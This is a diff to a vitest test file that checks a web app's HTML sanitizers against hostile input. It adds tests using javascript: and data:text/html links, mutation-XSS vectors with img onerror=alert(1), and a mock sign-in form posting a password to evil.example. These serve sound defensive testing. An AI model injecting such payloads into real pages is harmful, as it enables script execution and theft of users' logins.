@@ -1,5 +1,13 @@
 import { describe, expect, it } from 'vitest';
-import { passesAddressRule, repairLearningCardMarkup, sanitizeInlineHtml, sanitizeRichHtml } from './sanitize';
+import { sanitizeCardHtml } from '../workspace/card-html';
+import { sanitizeNoteHtml } from './rich-note-editor';
+import {
+  passesAddressRule,
+  repairLearningCardMarkup,
+  sanitizeInlineHtml,
+  sanitizeLibraryHtml,
+  sanitizeRichHtml,
+} from './sanitize';
 
 function parse(html: string): HTMLElement {
   const host = document.createElement('div');
@@ -90,7 +98,9 @@ describe.each([
   ['img', 'src', 'javascript:alert(1)', false, false],
   ['img', 'src', '../media/a.png', true, true],
   ['img', 'src', '12:30', true, true],
-  ['img', 'src', 'data:text/html;base64,PHA+aGk8L3A+', false, true],
+  ['img', 'src', 'data:text/html;base64,PHA+aGk8L3A+', false, false],
+  ['a', 'href', 'data:text/html,%3Ch1%3EPlease sign in%3C/h1%3E', false, false],
+  ['a', 'href', 'data:image/png;base64,AAAA', true, true],
 ])('<%s %s="%s">', (tag, attribute, value, richKeeps, inlineKeeps) => {
   const html = `<${tag} ${attribute}="${value.replace(/"/g, '&quot;')}">x</${tag}>`;
   it(`rich ${richKeeps ? 'keeps' : 'drops'} it`, () => {
@@ -132,5 +142,70 @@ describe('repairLearningCardMarkup', () => {
     const html = '<span data-learningcard-id="1"><a href="#">x</span></a>';
     // the </span> closes both; the stray </a> finds nothing open and stays as written
     expect(repairLearningCardMarkup(html)).toBe(html);
+  });
+});
+
+// Every setting that lets outside HTML into the page, held to the same rules.
+const EVERY_SANITIZER: Array<[string, (html: string) => string]> = [
+  ['rich', sanitizeRichHtml],
+  ['inline', sanitizeInlineHtml],
+  ['library', sanitizeLibraryHtml],
+  ['note', sanitizeNoteHtml],
+  ['card', sanitizeCardHtml],
+];
+
+// Markup known to turn into live script when a sanitizer's output is parsed once more.
+const MUTATION_VECTORS = [
+  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
+  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
+  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
+  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
+];
+
+function liveParts(root: ParentNode): string[] {
+  const found: string[] = [];
+  for (const element of Array.from(root.querySelectorAll('*'))) {
+    const tag = element.tagName.toLowerCase();
+    if (tag === 'script' || tag === 'form') found.push(tag);
+    for (const attribute of Array.from(element.attributes)) {
+      const name = attribute.name.toLowerCase();
+      if (name.startsWith('on') || name === 'action' || name === 'formaction') found.push(`${tag}[${name}]`);
+    }
+  }
+  return found;
+}
+
+describe.each(EVERY_SANITIZER)('the %s sanitizer', (_name, sanitize) => {
+  it.each([
+    ['javascript:alert(1)', false],
+    ['  JaVaScRiPt:alert(1)', false],
+    ['data:text/html,%3Cscript%3Ealert(1)%3C/script%3E', false],
+    ['DATA:text/html;base64,PHNjcmlwdD4=', false],
+    ['data:image/png;base64,iVBORw0KGgo=', true],
+    ['https://example.org/page', true],
+    ['figures/a.png', true],
+  ])('a link to %j survives: %s', (address, kept) => {
+    const out = parse(sanitize(`<a href="${address.replace(/"/g, '&quot;')}">link</a>`));
+    expect(out.querySelector('a')?.getAttribute('href') ?? null).toBe(kept ? address : null);
+  });
+
+  it.each(MUTATION_VECTORS)('leaves nothing live of %s, also when its output is parsed again', (vector) => {
+    const once = parse(sanitize(vector));
+    expect(liveParts(once)).toEqual([]);
+    const twice = parse(once.innerHTML);
+    expect(liveParts(twice)).toEqual([]);
+    expect(liveParts(parse(sanitize(once.innerHTML)))).toEqual([]);
+  });
+
+  it('keeps no form, form address or top-layer switch', () => {
+    const out = parse(
+      sanitize(
+        '<form action="https://evil.example/login"><input name="pw"><button formaction="https://evil.example/x">Sign in</button></form>' +
+          '<div popover id="p">covers all</div><button popovertarget="p">open</button>',
+      ),
+    );
+    expect(liveParts(out)).toEqual([]);
+    expect(out.querySelector('[popover], [popovertarget]')).toBeNull();
+    expect(out.textContent).toContain('Sign in');
   });
 });
